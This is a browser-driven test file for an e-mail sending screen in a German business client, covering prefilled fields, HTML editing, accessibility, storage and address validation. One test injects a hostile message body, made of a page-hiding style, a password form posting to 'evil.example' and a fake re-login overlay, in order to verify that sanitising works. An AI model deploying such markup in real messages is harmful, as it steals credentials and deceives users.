import { describe, expect, it } from 'vitest';
import {
  DEMO,
  POLL,
  openClient,
  phoneContext,
  recordToasts,
  screenshot,
  signOn,
  useBackEndAndBrowser,
  waitForScreen,
  waitForToast,
} from './harness';
import { axeFindings, smallTargets } from './accessibility';
import { lastMailId, mailRows, mailScreen, MEMO, memoRow, openMemo, SERVICE_KEY } from './mailReport';

const env = useBackEndAndBrowser({ env: { TARN_SERVICE_KEY: SERVICE_KEY } });

describe('send mail', () => {
  it('a mail about a memo lands in the back end’s mail store with its fields, and the screen closes', async () => {
    const context = await phoneContext(env.browser());
    const page = await context.newPage();
    await recordToasts(page);
    await openClient(page, env.backEnd().url);
    await signOn(page, DEMO);
    await waitForScreen(page, 'start');
    const since = lastMailId(env.backEnd());
    const memo = memoRow(env.backEnd());

    const detail = await openMemo(page);
    await detail.getByRole('button', { name: 'E-Mail', exact: true }).click();
    const mail = await mailScreen(page);
    expect(await mail.locator('.tarn-header-title').innerText()).toBe('E-Mail');
    // a fresh mail: sender and blind copy are the member's address, the module filled subject and message
    expect(await mail.locator('#sendmail-from').inputValue()).toBe('demo@nuvarix.example');
    expect(await mail.locator('#sendmail-from').getAttribute('readonly')).not.toBeNull();
    expect(await mail.locator('#sendmail-bcc').inputValue()).toBe('demo@nuvarix.example');
    expect(await mail.locator('#sendmail-to').inputValue()).toBe('');
    expect(await mail.locator('#sendmail-attachments').innerText()).toBe('Keine');
    expect(await mail.locator('#sendmail-subject').inputValue()).toBe('Notiz: ' + MEMO);
    expect(await mail.locator('#sendmail-body-view').innerText()).toContain(memo.Notiz.split('\n')[0]);

    await mail.locator('#sendmail-to').fill('kunde@example.com, Anna Berg <anna@example.org>');
    await mail.locator('#sendmail-cc').fill('chef@nuvarix.example');
    // the message: rendered until tapped, then its HTML text in a text area
    await mail.locator('#sendmail-body-view').click();
    const editor = mail.locator('textarea#sendmail-body');
    await expect.poll(() => editor.evaluate((e) => e === document.activeElement), POLL).toBe(true);
    await editor.fill('<p>Guten Tag,</p><p>die Wartung ist <b>erledigt</b>.</p>');
    await mail.locator('#sendmail-subject').click();
    await expect.poll(() => mail.locator('#sendmail-body-view b').innerText(), POLL).toBe('erledigt');
    await screenshot(page, 'sendmail');
    const scope = '[role="dialog"][aria-label="sendmail"]';
    expect(await axeFindings(page, scope)).toEqual([]);
    expect(await smallTargets(page, scope)).toEqual([]);
    const fields = await mail
      .locator('input')
      .evaluateAll((inputs) => inputs.map((input) => Math.round(input.getBoundingClientRect().height)));
    expect(Math.min(...fields)).toBeGreaterThanOrEqual(44);

    await mail.getByRole('button', { name: 'E-Mail senden' }).click();
    await waitForToast(page, 'E-Mail Versand erfolgreich.');
    await expect.poll(() => page.getByRole('dialog', { name: 'sendmail' }).count(), POLL).toBe(0);
    expect(mailRows(env.backEnd(), since)).toMatchObject([
      {
        User: 'demo',
        Action: 'send',
        From: 'demo@nuvarix.example',
        To: 'kunde@example.com, Anna Berg <anna@example.org>',
        CC: 'chef@nuvarix.example',
        BCC: 'demo@nuvarix.example',
        Subject: 'Notiz: ' + MEMO,
        Body: '<p>Guten Tag,</p><p>die Wartung ist <b>erledigt</b>.</p>',
        Attachments: '[]',
        Delivery: 'stored',
      },
    ]);
    await context.close();
  });

  it('a message built from outside text can neither restyle the client nor lay a form over it', async () => {
    const context = await phoneContext(env.browser());
    const page = await context.newPage();
    await openClient(page, env.backEnd().url);
    await signOn(page, DEMO);
    await waitForScreen(page, 'start');
    const detail = await openMemo(page);
    await detail.getByRole('button', { name: 'E-Mail', exact: true }).click();
    const mail = await mailScreen(page);
    await page.evaluate(() => {
      const w = window as unknown as { APP: { sendmail: { model: { currentitem: { Body: string } } } } };
      w.APP.sendmail.model.currentitem.Body =
        '<style>body{display:none}</style><b>Befund</b>' +
        '<form action="https://evil.example/"><input name="pass" placeholder="Passwort"><button>OK</button></form>' +
        '<div id="overlay" style="position:fixed;inset:0;background:red">Bitte neu anmelden</div>';
    });
    const view = mail.locator('#sendmail-body-view');
    await expect.poll(() => view.locator('b').innerText(), POLL).toBe('Befund');
    expect(await view.locator('style, form, input, button').count()).toBe(0);
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
    // a fixed position inside the message stays inside its box
    const box = (await view.boundingBox())!;
    const overlay = (await view.locator('#overlay').boundingBox())!;
    expect(overlay.y).toBeGreaterThanOrEqual(box.y - 1);
    expect(overlay.y + overlay.height).toBeLessThanOrEqual(box.y + box.height + 1);
    await screenshot(page, 'sendmail-outside-markup');
    await context.close();
  });

  it('a mail to an invalid address shows the German message and keeps the typed mail', async () => {
    const context = await phoneContext(env.browser());
    const page = await context.newPage();
    await recordToasts(page);
    await openClient(page, env.backEnd().url);
    await signOn(page, DEMO);
    await waitForScreen(page, 'start');
    const since = lastMailId(env.backEnd());

    const detail = await openMemo(page);
    await detail.getByRole('button', { name: 'E-Mail', exact: true }).click();
    const mail = await mailScreen(page);
    await mail.locator('#sendmail-to').fill('kunde@');
    await mail.locator('#sendmail-subject').fill('Rückfrage zur Wartung');
    await mail.getByRole('button', { name: 'E-Mail senden' }).click();
    await waitForToast(page, 'E-Mail Versand fehlgeschlagen.');
    await waitForToast(page, 'Die Adresse „kunde@“ unter „An“ ist keine gültige E-Mail-Adresse.');
    await screenshot(page, 'sendmail-invalid-address');
    // the screen stays open with what was typed; nothing was stored
    expect(await mail.locator('#sendmail-to').inputValue()).toBe('kunde@');
    expect(await mail.locator('#sendmail-subject').inputValue()).toBe('Rückfrage zur Wartung');
    expect(mailRows(env.backEnd(), since)).toEqual([]);

    // mended, the same mail goes
    await mail.locator('#sendmail-to').fill('kunde@example.com');
    await mail.getByRole('button', { name: 'E-Mail senden' }).click();
    await waitForToast(page, 'E-Mail Versand erfolgreich.');
    await expect
      .poll(() => mailRows(env.backEnd(), since).map((r) => [r.To, r.Subject]), POLL)
      .toEqual([['kunde@example.com', 'Rückfrage zur Wartung']]);
    await context.close();
  });
});
